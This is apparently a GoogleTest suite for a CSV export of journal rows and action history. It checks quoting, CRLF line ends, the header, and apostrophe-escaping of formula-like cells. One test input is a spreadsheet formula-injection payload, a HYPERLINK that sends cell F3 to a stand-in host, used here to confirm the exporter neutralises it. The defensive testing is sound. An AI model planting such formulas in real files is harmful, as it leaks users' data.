/*
 * Checks the CSV export of journal rows and of their action history. It covers the UTF-8 byte
 * order mark, the header, CRLF line ends, and quoting of cells that hold commas, quotes or
 * carriage returns. It also checks the apostrophe put before text cells that a spreadsheet would
 * read as a formula, while numeric columns keep a plain leading minus.
 */
#include "core/journal/journal_csv.h"

#include <ostream>
#include <string>

#include <gtest/gtest.h>

#include "support/case_name.h"

namespace vantrell::testing {
namespace {

// The export is opened in a spreadsheet: a text cell that starts like a formula must stay text.
struct CellCase {
    std::string what;
    std::string customer;
    std::string expectedCell;
};

// Lets gtest print a parameter by its description in failure messages and test names.
void PrintTo(const CellCase& c, std::ostream* os) { *os << c.what; }

class CsvCell : public ::testing::TestWithParam<CellCase> {};

TEST_P(CsvCell, TextCellsNeverStartAFormula) {
    JournalRow r;
    r.id = 3;
    r.count = 2;
    r.at = r.lastAt = "2024-03-01 10:00:00";
    r.kind = "loginnew";
    r.customer = GetParam().customer;
    r.text = "text";
    const std::string csv = journalCsv({r});
    // The columns before customer for this row; the customer cell follows, so it is checked
    // together with the comma that ends it.
    const std::string row = "3,2024-03-01 10:00:00,2024-03-01 10:00:00,2,loginnew,text,";
    const auto at = csv.find(row);
    ASSERT_NE(at, std::string::npos) << csv;
    EXPECT_EQ(csv.substr(at + row.size(), GetParam().expectedCell.size() + 1),
              GetParam().expectedCell + ",")
        << csv;
}

// A leading =, +, -, @, tab or carriage return gets an apostrophe. Cells with quotes, commas or a
// carriage return are also wrapped in quotes, with inner quotes doubled.
INSTANTIATE_TEST_SUITE_P(
    Export, CsvCell,
    ::testing::Values(
        CellCase{"equals sign", "=HYPERLINK(\"http://x/?\"&F3,\"a\")",
                 "\"'=HYPERLINK(\"\"http://x/?\"\"&F3,\"\"a\"\")\""},
        CellCase{"plus sign", "+1+2", "'+1+2"}, CellCase{"minus sign", "-2+3", "'-2+3"},
        CellCase{"at sign", "@SUM(A1)", "'@SUM(A1)"}, CellCase{"tab", "\t=1", "'\t=1"},
        CellCase{"carriage return", "\r=1", "\"'\r=1\""}, CellCase{"plain name", "张三", "张三"},
        CellCase{"sign inside the text", "张=三", "张=三"}, CellCase{"empty", "", ""}),
    NameByWhat{});

TEST(CsvNumbers, IdAndCountKeepTheirPlainMinus) {
    JournalRow r;
    r.id = -1;
    r.count = -5;
    const std::string csv = journalCsv({r});
    // id and count are numbers, so -1 and -5 get no apostrophe; the empty at and last_at leave two
    // empty cells between them.
    EXPECT_NE(csv.find("\r\n-1,,,-5,"), std::string::npos) << csv;
}

// The outcome and the note come last, after the columns that scripts already read by place.
TEST(CsvHandling, OutcomeAndNoteAreTheLastColumns) {
    JournalRow r;
    r.id = 4;
    r.at = r.lastAt = "2024-03-01 10:00:00";
    r.kind = "dazijin";
    r.text = "t";
    r.acknowledgedAt = "2024-03-01 10:05:00";
    r.acknowledgedBy = "王五";
    r.station = "desk1";
    r.outcome = "可疑";
    r.note = "=同一IP, 三个账户";
    // The note starts with = and holds a comma, so it gets an apostrophe and is also quoted; count
    // shows 1 though it was never set.
    EXPECT_EQ(journalCsv({r}),
              "\xEF\xBB\xBF"
              "id,at,last_at,count,kind,text,customer,sms,sms_result,acknowledged_at,"
              "acknowledged_by,station,webhook_result,outcome,note\r\n"
              "4,2024-03-01 10:00:00,2024-03-01 10:00:00,1,dazijin,t,,,,2024-03-01 10:05:00,王五,"
              "desk1,,可疑,\"'=同一IP, 三个账户\"\r\n");
}

TEST(CsvHandling, TheHistoryIsOneLinePerAction) {
    AlarmAction a;
    a.id = 9;
    a.alarmId = 4;
    a.at = "2024-03-01 10:06:00";
    a.by = "赵六";
    a.station = "desk2";
    a.action = kActionUnacknowledge;
    a.note = "-未处理完";
    // kActionUnacknowledge is written as unack, the empty outcome leaves an empty cell, and the
    // note's leading minus gets an apostrophe.
    EXPECT_EQ(journalActionsCsv({a}),
              "\xEF\xBB\xBF"
              "id,alarm_id,at,by,station,action,outcome,note\r\n"
              "9,4,2024-03-01 10:06:00,赵六,desk2,unack,,'-未处理完\r\n");
}

}  // namespace
}  // namespace vantrell::testing
